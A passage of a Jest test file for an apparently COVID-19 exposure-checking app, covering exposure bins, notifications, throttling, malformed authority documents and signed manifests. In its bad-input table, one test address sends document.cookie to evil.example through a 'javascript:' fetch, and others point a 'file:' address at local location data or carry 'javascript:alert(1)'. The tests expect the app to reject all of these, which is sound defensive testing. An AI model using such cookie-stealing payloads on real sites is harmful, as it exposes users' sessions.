/*
 * Runs whole exposure checks against a local HTTP server and a mocked key-value store, then reads
 * back what each run stored, logged, requested and notified. A small fixed log and three small
 * documents give bins that can be worked out by hand: 5 minutes from the first authority, 7 from
 * the second, none from the third. Before each test the store is emptied, the clock pinned and the
 * log stored again, while the server and its request list live on through the whole suite. A
 * second run within a test needs the throttle cleared first, as the first run stores its finishing
 * time.
 */
import AsyncStorage from '@react-native-async-storage/async-storage';

import {
  AUTHORITY_NEWS,
  AUTHORITY_SOURCE_SETTINGS,
  CROSSED_PATHS,
  DEBUG_MODE,
  ENABLE_HCA_AUTO_SUBSCRIPTION,
  LAST_CHECKED,
  LOCATION_DATA,
} from '@/core/constants';
import { demoTrailOfLastHours } from '@veltra/format/demoTrail';
import { setLogLevel } from '@/core/log';
import { keyValueStore } from '@/platform/store';
import { readAuthorityOutcomes } from '@/state/authorityOutcomes';
import { encounters } from '@/state/encounters';
import { lastCheck } from '@/state/lastCheck';
import { withDemoServer } from '@/test/demoServer';
import { startTestServer, unusedAddress, withNodeFetch, type TestServer } from '@/test/httpServer';
import { checkIntersect, disableDebugMode, enableDebugMode } from './checkIntersect';

jest.mock('@/platform/notifications', () => require('@/test/platformMocks').notifications());
/**
 * Read through a function on use, so a test can change a setting after the modules are loaded. The
 * name has to begin with "mock": Jest moves the mock calls above the imports and lets their
 * factories refer only to outer variables named so.
 */
const mockSettings: {
  documentTimeoutMs?: number;
  documentMaxAgeHours?: number;
  autoSubscription?: boolean;
  authoritiesListUrl?: string;
} = {};
jest.mock('@/platform/config', () => require('@/test/platformMocks').config(() => mockSettings));

/**
 * The same mock object that the code under test gets, so its calls can be counted here.
 */
const { showNotification } = jest.requireMock('@/platform/notifications') as {
  showNotification: jest.Mock;
};

withNodeFetch();

const MINUTE = 60000;
const HOUR = 60 * MINUTE;
// Only the clock is fixed; the servers and time-outs need real timers.
const NOW = new Date(2026, 11, 22, 15, 0, 0).getTime();
const REAL_TIMERS = [
  'setTimeout',
  'clearTimeout',
  'setInterval',
  'clearInterval',
  'setImmediate',
  'clearImmediate',
  'nextTick',
  'queueMicrotask',
  'hrtime',
  'performance',
] as const;

// Places a few hundred metres apart, so only exact matches count.
const A = { latitude: 18.5, longitude: -72.3 };
const B = { latitude: 18.51, longitude: -72.3 };
const C = { latitude: 18.52, longitude: -72.3 };
const D = { latitude: 18.53, longitude: -72.3 };
const at = (place: { latitude: number; longitude: number }, time: number) => ({ ...place, time });

/**
 * Both days are built from local date parts, as NOW is, so the time zone of the machine doesn't
 * move them to another day. Counted back from NOW they are bins 0 and 3.
 */
const DAY0 = new Date(2026, 11, 22, 11, 0).getTime();
const DAY3 = new Date(2026, 11, 19, 12, 0).getTime();
/**
 * Day 3 has the two places where a case may match, A and B. The points at C and D match no case,
 * so day 0 has log data but no exposure and shows the difference between 0 and -1.
 */
const LOG = [
  at(A, DAY3),
  at(B, DAY3 + 7 * MINUTE),
  at(D, DAY3 + 30 * MINUTE),
  at(C, DAY0),
  at(D, DAY0 + 5 * MINUTE),
];
// The second local point of day 3 (5 min credit, next point 23 min later).
const FIRST = {
  authority_name: 'First',
  info_website: 'https://first.example/news',
  concern_points: [at(B, DAY3 - HOUR)],
};
// The first local point of day 3 (7 min credit, to the next point).
const SECOND = {
  authority_name: 'Second',
  info_website: 'https://second.example/news',
  concern_points: [
    { time: String(DAY3 - 2 * HOUR), latitude: String(A.latitude), longitude: String(A.longitude) },
  ],
};
/**
 * A readable document without cases: it counts as an authority that was read and has news, so days
 * with log data become 0 and not -1.
 */
const THIRD = {
  authority_name: 'Third',
  info_website: 'https://third.example/news',
  concern_points: [],
};
/**
 * One value for each of 14 days, today first. -1 means that nothing is known of the day, which is
 * not the same as 0, a day with data and no exposure.
 */
const NO_EXPOSURE = [-1, -1, -1, -1, -1, -1, -1, -1, -1, -1, -1, -1, -1, -1];
/**
 * Fills in single days: binsWith({ 0: 0, 3: 300000 }) gives 0, -1, -1, 300000 and then -1 to the
 * end. The ?? keeps a given 0, which || would turn back into -1.
 */
const binsWith = (values: Record<number, number>) => NO_EXPOSURE.map((v, day) => values[day] ?? v);

let server: TestServer;
let logs: jest.SpyInstance;
let debugs: jest.SpyInstance;
let errors: jest.SpyInstance;

// One server for all tests. Documents set later stay beside these three, and the request list
// keeps growing, so tests that count requests compare with the length they noted before.
beforeAll(async () => {
  server = await startTestServer({
    '/first.json': { body: JSON.stringify(FIRST) },
    '/second.json': { body: JSON.stringify(SECOND) },
    '/third.json': { body: JSON.stringify(THIRD) },
  });
});
afterAll(() => server.close());

beforeEach(async () => {
  // With the clock standing still, a finished run stores exactly NOW, and the throttle's limit can
  // be tested to the millisecond.
  jest.useFakeTimers({ now: NOW, doNotFake: [...REAL_TIMERS] });
  // An empty store also has no LAST_CHECKED, so the first run of each test is not held back.
  await AsyncStorage.clear();
  // Takes away the spies of the test before, such as a store that refuses writes. It has to come
  // before the console spies below, which it would otherwise remove again.
  jest.restoreAllMocks();
  showNotification.mockClear();
  // The settings object is shared by all tests, so each member is removed; a time-out of 300 ms
  // left over from one test would otherwise rule the next.
  delete mockSettings.documentTimeoutMs;
  delete mockSettings.documentMaxAgeHours;
  delete mockSettings.autoSubscription;
  delete mockSettings.authoritiesListUrl;
  logs = jest.spyOn(console, 'log').mockImplementation(() => {});
  debugs = jest.spyOn(console, 'debug').mockImplementation(() => {});
  errors = jest.spyOn(console, 'error').mockImplementation(() => {});
  // The debug lines too, so a test can tell a skipped run by its line.
  setLogLevel('debug');
  await AsyncStorage.setItem(LOCATION_DATA, JSON.stringify(LOG));
});
afterEach(() => jest.useRealTimers());

/** Serves the document at `url` with its manifest, as the publisher writes them. */
function publishSigned(
  document: typeof FIRST,
  secret: Uint8Array,
  url: string,
  published: number,
): void {
  // Loaded at the call, so only tests with signed documents load the publisher.
  const { publishDocument } =
    require('../../publisher/src/signedDocument') as typeof import('../../publisher/src/signedDocument');
  // The address and the publication time become part of the signed manifest. The address has to be
  // the one subscribed to, character for character, or the manifest is refused as that of another
  // document.
  const out = publishDocument(
    document.authority_name,
    document.info_website,
    document.concern_points,
    secret,
    { url, published },
  );
  const path = new URL(url).pathname;
  // Document and manifest are replaced together: a new document beside the old manifest would fail
  // the comparison of its hashed pieces.
  server.set({
    [path]: { body: Buffer.from(out.document) },
    [`${path}.manifest`]: { type: 'text/plain', body: out.manifest },
  });
}

/**
 * Replaces the whole subscription list with unsigned records. It leaves LAST_CHECKED alone, so
 * after an earlier run in the same test the throttle has to be cleared as well.
 */
async function subscribe(...urls: string[]): Promise<void> {
  await AsyncStorage.setItem(
    AUTHORITY_SOURCE_SETTINGS,
    JSON.stringify(urls.map((url) => ({ key: url, url }))),
  );
}

/**
 * Gives null both for an absent key and for a stored JSON null; tests that must tell them apart
 * read the store directly.
 */
async function stored(key: string): Promise<unknown> {
  const text = await AsyncStorage.getItem(key);
  return text === null ? null : JSON.parse(text);
}

/**
 * One such line is logged for each authority that could not be downloaded or read, with the error
 * as the second argument.
 */
const authorityErrors = () =>
  errors.mock.calls.filter((call) => call[0] === '[authority] fetch/parse error :');
/**
 * Looks through both console methods, because the line of a skipped run is a debug line and does
 * not go to console.log.
 */
const logged = (text: string) =>
  [logs, debugs].some((spy) => spy.mock.calls.some((call) => call[0] === text));

describe('a run', () => {
  test('merges two authorities day by day, stores news, bins and time, and notifies once', async () => {
    await subscribe(server.url('/first.json'), server.url('/second.json'));
    const bins = await checkIntersect();
    // Day 3 adds up both authorities: the point at B counts 5 minutes and the one at A 7, so
    // 300000 + 420000 = 720000 ms. The second document gives its numbers as texts, so this also
    // shows that numeric texts are read as numbers.
    const expected = binsWith({ 0: 0, 3: 300000 + 420000 });
    expect(bins).toEqual(expected);
    expect(await stored(CROSSED_PATHS)).toEqual(expected);
    expect(await stored(AUTHORITY_NEWS)).toEqual([
      { name: 'First', news_url: 'https://first.example/news' },
      { name: 'Second', news_url: 'https://second.example/news' },
    ]);
    // Each authority's own encounter behind the bins, in order of their start.
    const exactly = (place: typeof A) => ({
      distance: 0,
      ...place,
      concernLatitude: place.latitude,
      concernLongitude: place.longitude,
    });
    // The order does not follow the subscriptions: Second comes first because its encounter starts
    // 7 minutes earlier. The encounter at B ends after its 5 minutes of credit, not at the next
    // log point 23 minutes later.
    expect(await encounters.read()).toEqual({
      kind: 'ok',
      value: [
        {
          start: DAY3,
          end: DAY3 + 7 * MINUTE,
          duration: 420000,
          ...exactly(A),
          authority: 'Second',
        },
        {
          start: DAY3 + 7 * MINUTE,
          end: DAY3 + 12 * MINUTE,
          duration: 300000,
          ...exactly(B),
          authority: 'First',
        },
      ],
    });
    expect(await AsyncStorage.getItem(LAST_CHECKED)).toBe(String(NOW));
    // Two new exposures in one run still make a single notice.
    expect(showNotification).toHaveBeenCalledTimes(1);
    expect(showNotification).toHaveBeenCalledWith({
      id: 'at-risk',
      title: 'You may be at risk',
      message: 'You have crossed paths with a COVID-19 patient',
    });
    // The terminal at the default level: outcomes as counts, no bins, no per-run chatter.
    expect(logs.mock.calls).toEqual([
      ['[intersect] 2 new exposures; notifying'],
      ['[intersect] completed: 2 authorities, 1 days with exposure'],
    ]);
    expect(errors).not.toHaveBeenCalled();
  });

  test('the debug lines, with the platform named, only when asked for; a throttled run is silent', async () => {
    setLogLevel('info');
    await subscribe(server.url('/first.json'));
    await checkIntersect();
    // Drops the lines of the first run, which did real work. The clock stands still, so the next
    // two calls come 0 ms after it and are throttled.
    logs.mockClear();
    expect(await checkIntersect()).toBeNull();
    expect(logs).not.toHaveBeenCalled();
    expect(debugs).not.toHaveBeenCalled();
    setLogLevel('debug');
    await checkIntersect();
    expect(debugs.mock.calls).toEqual([
      ['Intersect tick entering on', 'ios'],
      ['[intersect] skipped'],
    ]);
    expect(logs).not.toHaveBeenCalled();
  });

  // The unreachable address stands in the middle, so the third authority counts only if the loop
  // goes on after a failure.
  test('the second of three unreachable: the first and third count, the second has no news', async () => {
    await subscribe(
      server.url('/first.json'),
      await unusedAddress('/second.json'),
      server.url('/third.json'),
    );
    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 300000 }));
    expect(await stored(AUTHORITY_NEWS)).toEqual([
      { name: 'First', news_url: 'https://first.example/news' },
      { name: 'Third', news_url: 'https://third.example/news' },
    ]);
    expect(authorityErrors()).toHaveLength(1);
    // The count is of the authorities subscribed to, the failed one included, not of those read.
    expect(logs).toHaveBeenCalledWith('[intersect] completed: 3 authorities, 1 days with exposure');
  });

  test('a document without concern_points or authority_name: its news is stored, days with data become 0', async () => {
    server.set({
      '/bare.json': { body: JSON.stringify({ info_website: 'https://bare.example/' }) },
    });
    await subscribe(server.url('/bare.json'));
    // Reading one document is enough to turn the days that have log points, 0 and 3, from unknown
    // to 0, even when it lists no points at all.
    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 0 }));
    // The missing name is left out of the stored entry, not stored as null or an empty text.
    expect(await stored(AUTHORITY_NEWS)).toEqual([{ news_url: 'https://bare.example/' }]);
    expect(showNotification).not.toHaveBeenCalled();
  });

  // When no authority can be read, an exposure found earlier can't be confirmed either, so the
  // whole stored result is replaced and nothing of it is kept.
  test('offline: the run completes with no data known, replacing an earlier exposure', async () => {
    await AsyncStorage.setItem(CROSSED_PATHS, JSON.stringify(binsWith({ 2: 300000 })));
    await AsyncStorage.setItem(AUTHORITY_NEWS, JSON.stringify([{ name: 'Old' }]));
    await AsyncStorage.setItem(encounters.key, '[{"start":1}]');
    await subscribe(await unusedAddress('/a.json'), await unusedAddress('/b.json'));
    expect(await checkIntersect()).toEqual(NO_EXPOSURE);
    expect(await stored(CROSSED_PATHS)).toEqual(NO_EXPOSURE);
    expect(await encounters.read()).toEqual({ kind: 'ok', value: [] });
    expect(await stored(AUTHORITY_NEWS)).toEqual([]);
    // A run without any readable authority still counts as finished, so the throttle holds for the
    // next 6 hours.
    expect(await AsyncStorage.getItem(LAST_CHECKED)).toBe(String(NOW));
    expect(authorityErrors()).toHaveLength(2);
    expect(showNotification).not.toHaveBeenCalled();
  });

  // The log has points on days 0 and 3, but without a document to compare them with they stay -1.
  test('no subscription: 14 values -1 and no news, whatever the log holds', async () => {
    expect(await checkIntersect()).toEqual(NO_EXPOSURE);
    expect(await stored(AUTHORITY_NEWS)).toEqual([]);
  });

  test('the at-risk notice comes once per exposure: a run that finds only notified ones is quiet', async () => {
    // Clears the throttle and runs again; without the reset the later counts would hold merely
    // because the runs were skipped.
    const again = async () => {
      await AsyncStorage.setItem(LAST_CHECKED, '0');
      await checkIntersect();
    };
    await subscribe(server.url('/first.json'));
    await checkIntersect();
    await again();
    // The second run finds the same encounter at B and recognises it from the notified exposures
    // kept in the store.
    expect(showNotification).toHaveBeenCalledTimes(1);
    // Another authority's encounter is a new exposure, even on the same day.
    await subscribe(server.url('/first.json'), server.url('/second.json'));
    await again();
    // The run finds B again and A for the first time; the one new exposure is enough for a notice.
    expect(showNotification).toHaveBeenCalledTimes(2);
    await again();
    expect(showNotification).toHaveBeenCalledTimes(2);
    // Forgotten what was notified (a store reset): the next run alerts again.
    await AsyncStorage.removeItem('NOTIFIED_EXPOSURES');
    await again();
    expect(showNotification).toHaveBeenCalledTimes(3);
  });

  test('a hanging authority is given up at the time-out setting and the run goes on', async () => {
    mockSettings.documentTimeoutMs = 300;
    // The handler takes the request and never answers, so only the client's time-out can end it.
    server.set({ '/hang.json': () => undefined });
    // The hanging address comes first, so the result of the other one shows that the run went on
    // after giving up.
    await subscribe(server.url('/hang.json'), server.url('/first.json'));
    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 300000 }));
    expect(authorityErrors()).toHaveLength(1);
    expect(String(authorityErrors()[0][1])).toMatch(/timed out after 300 ms/);
  });
});

// Bins and encounters lie under two keys that are written one after the other, so a failed write
// can leave them from different runs. Reading the encounters must then report a failure and not
// show details that don't belong to the bins.
describe('the day bins and their encounters stay of one run', () => {
  // Run 1 finds the case at B (5 minutes), run 2 the case at A (7 minutes);
  // in run 2 the store refuses one of the two keys.
  test.each([
    ['ENCOUNTERS', binsWith({ 0: 0, 3: 420000 })],
    [CROSSED_PATHS, binsWith({ 0: 0, 3: 300000 })],
  ])(
    'the store refuses %s: the day detail never shows encounters of another run',
    async (refused, bins) => {
      await subscribe(server.url('/first.json'));
      expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 300000 }));
      const first = await encounters.read();
      expect(first).toMatchObject({ kind: 'ok', value: [{ ...B, duration: 300000 }] });

      await subscribe(server.url('/second.json'));
      // The first run finished at NOW; without this reset the second would be skipped and nothing
      // would be written for the store to refuse.
      await AsyncStorage.setItem(LAST_CHECKED, '0');
      // Taken before the spy goes in, so the other keys can still be written and the real function
      // can be put back later.
      const realSet = keyValueStore.setItem;
      jest
        .spyOn(keyValueStore, 'setItem')
        .mockImplementation((key, value) =>
          key === refused ? Promise.reject(new Error('the store is full')) : realSet(key, value),
        );
      await checkIntersect();
      // If the encounters are refused, the bins are already those of run 2, with 7 minutes; if the
      // bins are refused, those of run 1 stay, with 5.
      expect(await stored(CROSSED_PATHS)).toEqual(bins);
      // The same answer in both cases, whichever half is the older one.
      expect(await encounters.read()).toEqual({ kind: 'failed', error: expect.any(Error) });

      // The next run that writes both makes the pair whole again.
      jest.mocked(keyValueStore.setItem).mockImplementation(realSet);
      // The failed run may have left its finishing time, so the throttle is cleared again before
      // the run that repairs the pair.
      await AsyncStorage.setItem(LAST_CHECKED, '0');
      await checkIntersect();
      expect(await encounters.read()).toMatchObject({
        kind: 'ok',
        value: [{ ...A, duration: 420000 }],
      });
    },
  );

  // Switching demo mode on replaces the bins only. The stored encounter at B would then seem to
  // explain a made-up number, so reading must fail here too.
  test('demo bins are no run of the encounters: the day detail shows none of them', async () => {
    await subscribe(server.url('/first.json'));
    await checkIntersect();
    await enableDebugMode();
    expect((await encounters.read()).kind).toBe('failed');
  });
});

describe('the throttle', () => {
  // A run is due once 6 hours, 21,600,000 ms, have passed: one millisecond less is skipped,
  // exactly 6 hours is not. An absent value, a zero and a text that is no number count as never
  // checked.
  test.each([
    ['absent', null, true],
    ['"0"', '0', true],
    ['not a number', 'soon', true],
    ['5 h 59 min ago', String(NOW - 5 * HOUR - 59 * MINUTE), false],
    ['6 h less 1 ms ago', String(NOW - 6 * HOUR + 1), false],
    ['exactly 6 h ago', String(NOW - 6 * HOUR), true],
    // A finishing time after now is no real one (the clock was set back).
    ['in the future', String(NOW + 3 * 24 * HOUR), true],
  ])('LAST_CHECKED %s: run %s', async (_name, lastChecked, runs) => {
    // For the absent case nothing is written, as the store was emptied before the test.
    if (lastChecked !== null) await AsyncStorage.setItem(LAST_CHECKED, lastChecked);
    // A mark no run would write: if it is still there afterwards, the bins were not touched.
    await AsyncStorage.setItem(CROSSED_PATHS, '"before"');
    await subscribe(server.url('/first.json'));
    const requestsBefore = server.requests.length;
    const result = await checkIntersect();
    if (runs) {
      expect(result).toEqual(binsWith({ 0: 0, 3: 300000 }));
      expect(await AsyncStorage.getItem(LAST_CHECKED)).toBe(String(NOW));
      expect(logged('[intersect] skipped')).toBe(false);
    } else {
      expect(result).toBeNull();
      expect(await AsyncStorage.getItem(CROSSED_PATHS)).toBe('"before"');
      expect(await AsyncStorage.getItem(AUTHORITY_NEWS)).toBeNull();
      // A skipped call must not move the time forward, or frequent calls would put the next real
      // run off again and again.
      expect(await AsyncStorage.getItem(LAST_CHECKED)).toBe(lastChecked);
      expect(logged('[intersect] skipped')).toBe(true);
      // The throttle is decided before the network is used, so a skipped call costs no request.
      expect(server.requests.length).toBe(requestsBefore);
    }
  });
});

describe('a run that breaks off stores nothing', () => {
  // Each case spoils one of the two inputs a run starts from. Text that can't be parsed and JSON
  // of the wrong kind end alike: the run stops before it stores anything.
  test.each([
    ['a log that is not JSON', LOCATION_DATA, '[{"time":'],
    ['a log that is not a list', LOCATION_DATA, '{"time":1}'],
    ['subscriptions that are not JSON', AUTHORITY_SOURCE_SETTINGS, '[{"url":'],
    [
      'subscriptions that are not a list',
      AUTHORITY_SOURCE_SETTINGS,
      '{"url":"https://x.example/"}',
    ],
  ])('%s', async (_name, key, text) => {
    await subscribe(server.url('/first.json'));
    // Written over the good value set before, so in each case only this one input is bad.
    await AsyncStorage.setItem(key, text);
    await AsyncStorage.setItem(LAST_CHECKED, '0');
    expect(await checkIntersect()).toBeNull();
    expect(await AsyncStorage.getItem(CROSSED_PATHS)).toBeNull();
    expect(await AsyncStorage.getItem(AUTHORITY_NEWS)).toBeNull();
    expect(await AsyncStorage.getItem(encounters.key)).toBeNull();
    // The old time stays, so the next call tries again at once instead of waiting out 6 hours
    // after a run that gave nothing.
    expect(await AsyncStorage.getItem(LAST_CHECKED)).toBe('0');
    // Neither the line on new exposures nor the one on completion may appear for a run that broke
    // off.
    expect(logs.mock.calls.some((call) => String(call[0]).startsWith('[intersect] '))).toBe(false);
    expect(errors).toHaveBeenCalledWith(
      '[intersect] run broken off, nothing stored:',
      expect.any(Error),
    );
  });

  // An empty log or an empty subscription list is a valid input that ends in 14 times -1. Taking a
  // read error for one would therefore wipe out the stored exposure of day 2.
  test.each([LOCATION_DATA, AUTHORITY_SOURCE_SETTINGS])(
    'a failed store read of %s is not taken for an empty value',
    async (key) => {
      await subscribe(server.url('/first.json'));
      await AsyncStorage.setItem(CROSSED_PATHS, JSON.stringify(binsWith({ 2: 300000 })));
      // Bound before the spy replaces the method, so that reads of the other keys still reach the
      // real store and don't call the spy again.
      const read = keyValueStore.getItem.bind(keyValueStore);
      jest.spyOn(keyValueStore, 'getItem').mockImplementation(async (k) => {
        if (k === key) throw new Error('disk busy');
        return read(k);
      });
      expect(await checkIntersect()).toBeNull();
      expect(await stored(CROSSED_PATHS)).toEqual(binsWith({ 2: 300000 }));
      expect(await AsyncStorage.getItem(LAST_CHECKED)).toBeNull();
    },
  );
});

// Two kinds of outcome are told apart: a document of the wrong form is refused whole with a
// fetch/parse error, while single unusable points are skipped and reported as a count, as in "1 of
// 2 points of concern".
describe('bad authority input ends in a console error and an unbroken run', () => {
  // Valid, but matches nothing in the log.
  const point = at({ latitude: 18.6, longitude: -72.3 }, DAY0 - HOUR);
  // The second member is a body to serve or a function that gives an address. Those that need the
  // server have to be functions, because the table is built when the tests are collected, before
  // beforeAll has started the server.
  test.each<[string, string | (() => Promise<string>), RegExp]>([
    [
      'a body that is not JSON',
      '<html><body>Service Unavailable</body></html>',
      /fetch\/parse error/,
    ],
    [
      'JSON with NaN',
      '{"concern_points":[{"time":NaN,"latitude":1,"longitude":2}]}',
      /fetch\/parse error/,
    ],
    ['a JSON list', '[1,2,3]', /fetch\/parse error/],
    ['a JSON text', '"points"', /fetch\/parse error/],
    ['JSON null', 'null', /fetch\/parse error/],
    ['concern_points that is an object', '{"concern_points":{"time":1}}', /fetch\/parse error/],
    ['concern_points that is a text', '{"concern_points":"none"}', /fetch\/parse error/],
    ['a null point', JSON.stringify({ concern_points: [point, null] }), /fetch\/parse error/],
    ['a number for a point', JSON.stringify({ concern_points: [point, 7] }), /fetch\/parse error/],
    [
      'points with words for numbers',
      JSON.stringify({
        concern_points: [point, { time: 'yesterday', latitude: 'north', longitude: '-' }],
      }),
      /1 of 2 points of concern/,
    ],
    [
      'points with "NaN" texts and nulls',
      JSON.stringify({
        concern_points: [
          point,
          { time: 'NaN', latitude: null, longitude: 1 },
          { time: 1, latitude: 1 },
        ],
      }),
      /2 of 3 points of concern/,
    ],
    [
      'points with nested objects',
      JSON.stringify({
        concern_points: [
          point,
          { time: { $date: DAY0 }, latitude: [C.latitude], longitude: { v: 1 } },
        ],
      }),
      /1 of 2 points of concern/,
    ],
    [
      'an error page with a JSON body',
      async () => {
        // The body alone would pass as a document without cases; only the status shows that it is
        // not one.
        server.set({ '/error.json': { status: 503, body: '{"concern_points":[]}' } });
        return server.url('/error.json');
      },
      /HTTP status 503/,
    ],
    [
      'a javascript: address',
      async () => 'javascript:fetch("https://evil.example/"+document.cookie)',
      /not javascript:/,
    ],
    [
      'a file: address',
      async () => 'file:///data/data/org.veltra.covid/files/LOCATION_DATA',
      /not file:/,
    ],
  ])('%s', async (_name, body, message) => {
    let url: string;
    if (typeof body === 'string') {
      server.set({ '/bad.json': { body } });
      url = server.url('/bad.json');
    } else {
      url = await body();
    }
    // The bad address comes before the good one, so the 5 minutes on day 3 prove that the run got
    // past it.
    await subscribe(url, server.url('/first.json'));
    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 300000 }));
    // Not an exact list: a document that lost only some of its points was still read and adds a
    // news entry of its own.
    expect(await stored(AUTHORITY_NEWS)).toEqual(
      expect.arrayContaining([{ name: 'First', news_url: 'https://first.example/news' }]),
    );
    expect(await AsyncStorage.getItem(LAST_CHECKED)).toBe(String(NOW));
    // Joins all error lines, with their arguments as text, because the part to look for may stand
    // in the message or in the error object.
    const lines = errors.mock.calls.map((call) => call.map(String).join(' ')).join('\n');
    expect(lines).toMatch(message);
  });

  test('the valid points of a partly broken document still count', async () => {
    // The good point stands between two bad ones, so it counts only if reading goes on after the
    // first and isn't undone by the last.
    server.set({
      '/partly.json': {
        body: JSON.stringify({
          concern_points: [{ time: 'soon' }, at(B, DAY3 - HOUR), { latitude: 1 }],
        }),
      },
    });
    await subscribe(server.url('/partly.json'));
    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 300000 }));
  });

  test('a subscription without an address, or not a record, is an authority error', async () => {
    // Written directly because the helper makes only complete records. The bare text and the
    // record without an address are dropped, the third is kept.
    await AsyncStorage.setItem(
      AUTHORITY_SOURCE_SETTINGS,
      JSON.stringify([
        'https://x.example/',
        { key: 'no url' },
        { key: 'ok', url: server.url('/first.json') },
      ]),
    );
    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 300000 }));
    // Dropped when the list is read, with one error for both.
    expect(errors).toHaveBeenCalledWith('2 of 3 subscriptions are not valid; dropped');
  });

  test('elements of the log that are no points are dropped, and the run goes on', async () => {
    const text = await AsyncStorage.getItem(LOCATION_DATA);
    const points = JSON.parse(text ?? '[]') as unknown[];
    // One bad element at each end of the five real points, so 2 of 7 are dropped. The credit of
    // the points is unchanged, which shows that the gaps between neighbours are measured on what
    // is left.
    await AsyncStorage.setItem(LOCATION_DATA, JSON.stringify([null, ...points, 7]));
    await subscribe(server.url('/first.json'));
    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 300000 }));
    expect(errors).toHaveBeenCalledWith(expect.stringMatching(/^2 of \d+ location log elements/));
  });

  test('news members that are not texts, or pages that are not web pages, are left out', async () => {
    server.set({
      '/odd-news.json': {
        body: JSON.stringify({ authority_name: { en: 'X' }, info_website: 'javascript:alert(1)' }),
      },
    });
    await subscribe(server.url('/odd-news.json'));
    await checkIntersect();
    // Both members are dropped, but the authority was read, so its entry stays in the list, empty.
    expect(await stored(AUTHORITY_NEWS)).toEqual([{}]);
    // One error for the name that is an object and one for the page that is not a web address.
    expect(errors).toHaveBeenCalledTimes(2);
  });
});

describe("each authority's outcome", () => {
  test('is stored per address: size and points when read, the reason when not', async () => {
    server.set({
      '/broken.json': { body: '{"authority_name":"Broken","concern_points":[1]}' },
      '/page.html': { type: 'text/html', body: '<html></html>' },
      '/list.json': { body: '[]' },
      '/gone.json': { status: 404, body: 'gone' },
      '/huge.json': (_req, res) => {
        // Announces 600 MB but sends a single byte and never ends. The refusal must therefore come
        // from the announced length; waiting for the body would end in a time-out and a different
        // reason.
        res.writeHead(200, { 'content-length': String(600 * 1024 * 1024) });
        res.write('{');
      },
      '/hang.json': () => undefined,
    });
    mockSettings.documentTimeoutMs = 300;
    // An address where nothing listens, so the connection itself fails; that is kept apart from a
    // server that answers with an error or not at all.
    const nowhere = await unusedAddress('/x.json');
    const urls = [
      server.url('/first.json'),
      server.url('/broken.json'),
      server.url('/page.html'),
      server.url('/list.json'),
      server.url('/gone.json'),
      server.url('/huge.json'),
      server.url('/hang.json'),
      nowhere,
    ];
    await subscribe(...urls);
    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 300000 }));
    // One outcome for each address, in the order of the subscriptions. The broken document keeps
    // its name, which was read before the bad point was met. The HTML page is no JSON, while the
    // list is valid JSON of the wrong shape.
    expect(await readAuthorityOutcomes()).toEqual([
      {
        url: urls[0],
        ok: true,
        at: NOW,
        bytes: Buffer.byteLength(JSON.stringify(FIRST)),
        points: 1,
        name: 'First',
      },
      { url: urls[1], ok: false, at: NOW, reason: 'wrong_shape', name: 'Broken' },
      { url: urls[2], ok: false, at: NOW, reason: 'not_json' },
      { url: urls[3], ok: false, at: NOW, reason: 'wrong_shape' },
      { url: urls[4], ok: false, at: NOW, reason: 'http_status', status: 404 },
      { url: urls[5], ok: false, at: NOW, reason: 'too_large' },
      { url: urls[6], ok: false, at: NOW, reason: 'timeout' },
      { url: urls[7], ok: false, at: NOW, reason: 'unreachable' },
    ]);
  });

  test('the same address subscribed twice is downloaded and counted once', async () => {
    const url = server.url('/first.json');
    // The keys differ and the addresses are the same, so the records can only be recognised as one
    // authority by their address.
    await AsyncStorage.setItem(
      AUTHORITY_SOURCE_SETTINGS,
      JSON.stringify([
        { key: 'First', url },
        { key: url, url },
      ]),
    );
    const before = server.requests.length;
    // Counted twice, the encounter at B would give 600000 on day 3.
    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 300000 }));
    expect(server.requests.length - before).toBe(1);
    expect(await stored(AUTHORITY_NEWS)).toEqual([
      { name: 'First', news_url: 'https://first.example/news' },
    ]);
    expect(await readAuthorityOutcomes()).toHaveLength(1);
  });

  test('signed when any record of the address carries a key: a good manifest counts, a bad one leaves the days unknown', async () => {
    const { newSecretKey, publicKeyOf, toBase64 } =
      require('@veltra/format/authority/signature') as typeof import('@veltra/format/authority/signature');
    const secret = newSecretKey();
    const url = server.url('/signed.json');
    publishSigned(FIRST, secret, url, NOW - HOUR);
    // The first record has no key and the second has one. If the first alone decided, the document
    // would be taken unsigned and the second half of this test would find an exposure.
    const records = (key: string) => [
      { key: url, url },
      { key: 'Signed', url, public_key: key },
    ];
    await AsyncStorage.setItem(
      AUTHORITY_SOURCE_SETTINGS,
      JSON.stringify(records(toBase64(publicKeyOf(secret)))),
    );
    expect(await checkIntersect()).toEqual(binsWith({ 0: 0, 3: 300000 }));
    // The manifest is asked for before the document, so a bad signature is noticed before any of
    // the document is read.
    expect(server.requests.slice(-2)).toEqual(['/signed.json.manifest', '/signed.json']);

    await AsyncStorage.setItem(LAST_CHECKED, '0');
    // A valid key, but not the one the manifest was signed with; the served document and manifest
    // are unchanged.
    await AsyncStorage.setItem(
      AUTHORITY_SOURCE_SETTINGS,
      JSON.stringify(records(toBase64(publicKeyOf(newSecretKey())))),
    );
    // The days with log data turn to -1, not to 0: a refused document says nothing about cases,
    // and 0 would read as a day found free of exposure.
    expect(await checkIntersect()).toEqual(NO_EXPOSURE.map(() => -1));
    expect(await readAuthorityOutcomes()).toEqual([
      expect.objectContaining({ url, ok: false, reason: 'signature_invalid' }),
    ]);
    expect(await stored(AUTHORITY_NEWS)).toEqual([]);
  });

  test('a validly signed document older than the last accepted, or than the age limit, is refused as out of date', async () => {
    const { newSecretKey, publicKeyOf, toBase64 } =
      require('@veltra/format/authority/signature') as typeof import('@veltra/format/authority/signature');
    const secret = newSecretKey();
    const url = server.url('/replayed.json');
    await AsyncStorage.setItem(
      AUTHORITY_SOURCE_SETTINGS,
      JSON.stringify([{ key: 'Signed', url, public_key: toBase64(publicKeyOf(secret)) }]),
    );
    // Each step below needs a real run, and on the fixed clock the one before has always just
    // finished.
    const rerun = async () => {
      await AsyncStorage.setItem(LAST_CHECKED, '0');
      return checkIntersect();
    };
    // Accepted: published an hour ago with the case of day 3.
    publishSigned(FIRST, secret, url, NOW - HOUR);
